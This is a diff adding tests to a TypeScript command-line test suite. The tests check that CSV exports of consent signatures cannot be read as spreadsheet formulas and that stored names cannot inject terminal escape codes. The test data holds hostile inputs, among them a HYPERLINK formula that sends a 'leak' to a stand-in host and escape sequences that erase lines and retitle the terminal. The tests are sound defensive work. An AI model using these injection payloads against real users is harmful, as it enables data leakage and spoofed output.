@@ -7,7 +7,7 @@ import { fileURLToPath } from 'node:url';
 import { startTestServer, type TestServer } from '../testing/index';
 import { ApiClient } from '../testing/client';
 import { pngDataUrl } from '../testing/images';
-import { run, UsageError } from './cli';
+import { printed, run, UsageError } from './cli';
 import { OperatorError } from '../ops';
 import { describeDatabase, isPostgresUrl } from '../db/connect';
 
@@ -286,4 +286,51 @@ describe('consent records on the command line', () => {
     expect(exported.map((e) => e.user_id)).toEqual(expect.arrayContaining([one.u.id]));
     await expect(admin('signatures', '--csv')).rejects.toBeInstanceOf(UsageError);
   });
+
+  it('writes CSV that no spreadsheet reads as a formula, whether it splits at commas, semicolons or tabs', async () => {
+    await admin('project', 'add', 'CON-3', 'Formula project');
+    await signed('13400000104', 'Eve;=HYPERLINK("https://x.example/?leak","open")', 'CON-3');
+    await signed('13400000105', '=1+1;@SUM(A1)', 'CON-3');
+    const rows = (await admin('signatures', 'CON-3', '--csv')).text.split('\n').slice(1);
+    expect(rows).toHaveLength(2);
+    for (const separator of [',', ';', '\t']) {
+      for (const cell of rows.flatMap((row) => cellsOf(row, separator))) expect(cell, `split at ${JSON.stringify(separator)}`).not.toMatch(/^[=+\-@]/);
+    }
+  });
+
+  it('shows on the terminal what participants typed as text, never as the terminal\u2019s commands; its own QR code keeps its colours', async () => {
+    await admin('project', 'add', 'CON-4', 'Terminal project');
+    const { u } = await signed('13400000106', 'Eve', 'CON-4');
+    // a name kept from before names were checked, or typed so by an operator: it erases the line and retitles the window
+    const name = 'Eve\u001b[2K\r\u001b]0;owned\u0007';
+    await s.ctx.db.updateTable('users').set({ name }).where('id', '=', u.id).execute();
+    await s.ctx.db.updateTable('signatures').set({ signer_name: name, source: 'app\u009b2J' }).where('user_id', '=', u.id).execute();
+    for (const argv of [['users', '13400000106'], ['signatures', 'CON-4'], ['project', 'members', 'CON-4'], ['bind', String(u.id), 'CON-4', '--status', '1']]) {
+      const shown = printed(await admin(...argv), false);
+      expect(shown, argv.join(' ')).not.toMatch(/[\u0000-\u0008\u000b-\u001f\u007f-\u009f]/);
+      expect(shown, argv.join(' ')).toContain('Eve\\x1b[2K\\x0d\\x1b]0;owned\\x07');
+    }
+    const qr = printed(await admin('qr', String(u.id), '2010', '--out', join(dir, 'colours.png')), false);
+    expect(qr).toMatch(/^\{"uid":\d+,"type":2010,"qr_id":\d+\}\n/);
+    expect(qr).toMatch(/\u001b\[47m/);
+  });
 });
+
+/** The cells of one CSV line as a spreadsheet reads them when it splits at `separator`, quotes honoured. */
+function cellsOf(row: string, separator: string): string[] {
+  const cells: string[] = [];
+  let cell = '';
+  let quoted = false;
+  for (let i = 0; i < row.length; i++) {
+    const c = row[i];
+    if (quoted && c === '"' && row[i + 1] === '"') {
+      cell += '"';
+      i += 1;
+    } else if (c === '"' && (quoted || cell === '')) quoted = !quoted;
+    else if (!quoted && c === separator) {
+      cells.push(cell);
+      cell = '';
+    } else cell += c;
+  }
+  return [...cells, cell];
+}
